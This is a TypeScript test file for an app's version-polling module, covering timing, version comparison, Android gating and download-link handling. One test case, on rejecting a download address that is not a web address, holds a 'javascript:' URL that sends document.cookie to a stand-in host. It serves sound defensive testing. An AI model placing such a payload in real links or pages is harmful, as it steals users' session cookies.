/*
 * Runs the version check against a clock moved by hand and a fetch with scripted answers, so an
 * hour of polling passes without waiting. The polling tests start the check, advance the clock to
 * the moments when requests are due and then read its state or the recorded requests. Advancing
 * fires timers in order of time and lets their promises settle before the next one, so an answer
 * is in the state before a later poll begins. The remaining tests cover platform detection,
 * version comparison and the profile line, which need no clock.
 */
import { describe, expect, it } from "vitest";
import type { Clock } from "../model";
import {
  compareVersions,
  type FetchLike,
  isNativeAndroid,
  profileVersionLine,
  startVersionCheck,
  versionPollMs,
} from "./version";

/** A clock whose time moves only when the test says so. */
function manualClock(start = 1_700_000_000_000) {
  let now = start;
  let nextId = 1;
  // Keyed by handle. The due time is absolute on the manual clock, and only repeating timers carry
  // an interval.
  const timers = new Map<number, { at: number; fn: () => void; every?: number }>();
  const clock: Clock = {
    now: () => now,
    setTimeout: (fn, ms) => {
      timers.set(nextId, { at: now + ms, fn });
      return nextId++;
    },
    clearTimeout: (handle) => void timers.delete(handle as number),
    setInterval: (fn, ms) => {
      timers.set(nextId, { at: now + ms, fn, every: ms });
      return nextId++;
    },
    clearInterval: (handle) => void timers.delete(handle as number),
  };
  async function advance(ms: number) {
    const end = now + ms;
    for (;;) {
      // The list is rebuilt on each pass because a callback may add or clear timers. Only the
      // earliest due one is taken; the sort is stable, so timers due at the same moment run in the
      // order they were set.
      const due = [...timers.entries()].filter(([, t]) => t.at <= end).sort((a, b) => a[1].at - b[1].at)[0];
      if (!due) break;
      const [id, timer] = due;
      // Time stands at the due moment while the callback runs, not at the end of the advance. The
      // address of a request carries clock.now(), so a poll due at 5000 is stamped with start +
      // 5000 even inside a longer advance.
      now = timer.at;
      // Moved on from its due time before the callback runs, so intervals do not drift and a
      // callback that clears its own timer is not undone.
      if (timer.every) timer.at += timer.every;
      else timers.delete(id);
      timer.fn();
      await flush();
    }
    now = end;
    await flush();
  }
  return { clock, advance, pending: () => timers.size };
}

/**
 * A real zero timeout, not one of the manual clock: promise callbacks already queued, and those
 * they queue in turn, run before it fires.
 */
const flush = () => new Promise((resolve) => setTimeout(resolve, 0));

type Answer = { status: number; body: string } | "offline";

/**
 * Answers are shifted off the caller's own array in order. Once it is empty, further requests fail
 * as offline, so a test need not script polls it does not care about.
 */
function fakeFetch(answers: Answer[]) {
  const urls: string[] = [];
  const inits: RequestInit[] = [];
  const fetchImpl: FetchLike = async (url, init) => {
    urls.push(url);
    inits.push(init);
    const answer = answers.shift() ?? "offline";
    if (answer === "offline") throw new TypeError("Failed to fetch");
    return new Response(answer.body, { status: answer.status });
  };
  return { fetchImpl, urls, inits };
}

/**
 * Fields are untyped on purpose: rows publish null, 0 or an empty string where text is expected.
 */
const doc = (fields: Record<string, unknown>) => ({ status: 200, body: JSON.stringify(fields) });

describe("published-version check", () => {
  it("asks 5 s after start and every 30 minutes from start, bypassing caches", async () => {
    const { clock, advance } = manualClock();
    const { fetchImpl, urls, inits } = fakeFetch([]);
    // With no answers both requests fail, so the second one also shows that a failure does not end
    // the polling.
    startVersionCheck(clock, fetchImpl, () => true);
    await advance(4999);
    expect(urls).toHaveLength(0);
    await advance(1);
    expect(urls).toEqual([`/version.json?t=${1_700_000_000_000 + 5000}`]);
    // Brings the clock to exactly 1,800,000 ms after start. An interval counted from the first
    // request would not be due until 1,805,000.
    await advance(1_800_000 - 5000);
    expect(urls).toHaveLength(2);
    expect(urls[1]).toBe(`/version.json?t=${1_700_000_000_000 + 1_800_000}`);
    expect(inits.every((init) => init.cache === "no-store")).toBe(true);
  });

  it.each<{ name: string; answers: Answer[]; latest: string | null; url: string; offered: boolean }>([
    {
      name: "a document without downloadUrl keeps the install page",
      answers: [doc({ version: "0.2.0" })],
      latest: "0.2.0",
      url: "/install.html",
      offered: true,
    },
    {
      name: "a newer version is offered with its download",
      answers: [doc({ version: "0.2.0", downloadUrl: "/tarnwick.apk" })],
      latest: "0.2.0",
      url: "/tarnwick.apk",
      offered: true,
    },
    {
      name: "the same version is not offered",
      answers: [doc({ version: "0.1.0" })],
      latest: "0.1.0",
      url: "/install.html",
      offered: false,
    },
    {
      name: "an older version is not offered",
      answers: [doc({ version: "0.0.9" })],
      latest: "0.0.9",
      url: "/install.html",
      offered: false,
    },
    {
      name: "versions compare as numbers, not text",
      answers: [doc({ version: "0.10.0" })],
      latest: "0.10.0",
      url: "/install.html",
      offered: true,
    },
    {
      name: "a server error with a JSON body changes nothing",
      answers: [{ status: 500, body: JSON.stringify({ version: "9.0.0", downloadUrl: "/x.apk" }) }],
      latest: null,
      url: "/install.html",
      offered: false,
    },
    {
      name: "a body that is not JSON changes nothing",
      answers: [{ status: 200, body: "<html>" }],
      latest: null,
      url: "/install.html",
      offered: false,
    },
    {
      name: "a network failure changes nothing",
      answers: ["offline"],
      latest: null,
      url: "/install.html",
      offered: false,
    },
    {
      name: "empty fields leave what was known",
      answers: [
        doc({ version: "0.3.0", downloadUrl: "/a.apk" }),
        doc({ version: "", downloadUrl: 0 }),
        doc({ version: null }),
      ],
      latest: "0.3.0",
      url: "/a.apk",
      offered: true,
    },
    {
      name: "a download that is no web address is not offered as the link",
      answers: [doc({ version: "0.2.0", downloadUrl: "javascript:fetch('//x.example?'+document.cookie)" })],
      latest: "0.2.0",
      url: "/install.html",
      offered: true,
    },
    {
      name: "a later good answer after an error fills the result",
      answers: [{ status: 503, body: "{}" }, doc({ version: "0.2.0", downloadUrl: "/b.apk" })],
      latest: "0.2.0",
      url: "/b.apk",
      offered: true,
    },
  ])("$name", async ({ answers, latest, url, offered }) => {
    const { clock, advance } = manualClock();
    const check = startVersionCheck(clock, fakeFetch(answers).fetchImpl, () => true);
    expect(check.state.value).toEqual({
      currentVersion: "0.1.0",
      latestVersion: null,
      downloadUrl: "/install.html",
      updateAvailable: false,
    });
    // One answer needs 5 s; three need 3,605,000 ms, which covers the polls at 5 s, 30 minutes and
    // 60 minutes. The length is read before a timer fires, as the fetch empties this same array.
    await advance(5000 + 1_800_000 * (answers.length - 1));
    expect(check.state.value).toEqual({
      currentVersion: "0.1.0",
      latestVersion: latest,
      downloadUrl: url,
      updateAvailable: offered,
    });
  });

  // Inside the Android app a relative address names the copy bundled in the package.
  it.each<{ name: string; origin: string; published: Record<string, unknown>; asked: string; url: string }>([
    {
      name: "a relative download is read against the published origin",
      origin: "https://tarnwick.example",
      published: { version: "0.2.0", downloadUrl: "/tarnwick.apk" },
      asked: "https://tarnwick.example/version.json?t=1700000005000",
      url: "https://tarnwick.example/tarnwick.apk",
    },
    {
      name: "a trailing slash on the origin is not doubled",
      origin: "https://tarnwick.example/",
      published: { version: "0.2.0", downloadUrl: "tarnwick.apk" },
      asked: "https://tarnwick.example/version.json?t=1700000005000",
      url: "https://tarnwick.example/tarnwick.apk",
    },
    {
      name: "a full download address is kept",
      origin: "https://tarnwick.example",
      published: { version: "0.2.0", downloadUrl: "https://files.example/t.apk" },
      asked: "https://tarnwick.example/version.json?t=1700000005000",
      url: "https://files.example/t.apk",
    },
    {
      name: "without a download the hosted install page is offered",
      origin: "https://tarnwick.example",
      published: { version: "0.2.0" },
      asked: "https://tarnwick.example/version.json?t=1700000005000",
      url: "https://tarnwick.example/install.html",
    },
    {
      name: "no origin keeps the page's own addresses",
      origin: "",
      published: { version: "0.2.0", downloadUrl: "/tarnwick.apk" },
      asked: "/version.json?t=1700000005000",
      url: "/tarnwick.apk",
    },
  ])("$name", async ({ origin, published, asked, url }) => {
    const { clock, advance } = manualClock();
    const { fetchImpl, urls, inits } = fakeFetch([doc(published)]);
    // The poll interval is given only to reach the origin after it. An empty origin is a real
    // value here: only undefined would bring in the configured default.
    const check = startVersionCheck(clock, fetchImpl, () => true, versionPollMs, origin);
    await advance(5000);
    expect(urls).toEqual([asked]);
    expect(inits[0]?.cache).toBe("no-store");
    expect(check.state.value).toMatchObject({
      latestVersion: "0.2.0",
      downloadUrl: url,
      updateAvailable: true,
    });
  });

  it.each([
    ["a web page that says so at once", () => false, false],
    ["while the platform is still being asked (a web page)", () => Promise.resolve(false), false],
    ["once the platform answers that it is the Android app", () => Promise.resolve(true), true],
    ["when asking the platform fails", () => Promise.reject(new Error("no bridge")), false],
  ])("offers a newer version only in the Android app: %s", async (_label, condition, offered) => {
    const { clock, advance } = manualClock();
    const check = startVersionCheck(clock, fakeFetch([doc({ version: "2.0.0" })]).fetchImpl, condition);
    await advance(5000);
    // The condition gates the offer, not the knowledge: the published version is stored even where
    // no update is offered.
    expect(check.state.value.latestVersion).toBe("2.0.0");
    expect(check.state.value.updateAvailable).toBe(offered);
  });

  it("finds no Android app in a browser", async () => {
    // A platform other than Android and a bridge library that fails to load both end in false, so
    // the promise never rejects.
    await expect(isNativeAndroid()).resolves.toBe(false);
  });

  it("drops an answer that arrives after stop and cancels both timers", async () => {
    const { clock, advance, pending } = manualClock();
    // Does nothing until the poll at 5 s calls the fetch, which swaps in the resolver of the
    // pending request.
    let answer: (response: Response) => void = () => {};
    const check = startVersionCheck(
      clock,
      () => new Promise<Response>((resolve) => (answer = resolve)),
      () => true,
    );
    await advance(5000);
    // Stopping does not abort the request in flight. The check looks at its stopped flag once the
    // body is read, and that is what drops this answer.
    check.stop();
    answer(new Response(JSON.stringify({ version: "0.2.0" })));
    await flush();
    expect(check.state.value.latestVersion).toBeNull();
    // The one-shot timer left the map when it fired at 5 s; the interval is the one that stop()
    // removes.
    expect(pending()).toBe(0);
  });
});

describe("compareVersions", () => {
  // Parts are subtracted in turn and the first difference decides: 0.9.9 against 0.10.0 is level
  // on 0, then 9 - 10 gives -1. A missing part counts as 0 and a leading v is cut off.
  it.each([
    ["0.1.0", "0.1.0", 0],
    ["0.1", "0.1.0", 0],
    ["0.1.1", "0.1.0", 1],
    ["0.9.9", "0.10.0", -1],
    ["1.0.0", "0.99.99", 1],
    ["v0.2.0", "0.1.0", 1],
  ])("%s against %s is %i", (a, b, expected) => {
    expect(compareVersions(a, b)).toBe(expected);
  });
});

describe("profile sheet version line", () => {
  const base = { currentVersion: "0.1.0", downloadUrl: "/install.html", updateAvailable: false };
  // The line compares text, not order, so the older 0.0.9 is shown as available too, whatever
  // updateAvailable says.
  it.each([
    [null, null],
    ["0.1.0", null],
    ["0.0.9", "v0.0.9 available"],
    ["0.2.0", "v0.2.0 available"],
  ])("published %s shows %s", (latestVersion, available) => {
    expect(profileVersionLine({ ...base, latestVersion })).toEqual({ current: "Tarnwick v0.1.0", available });
  });
});
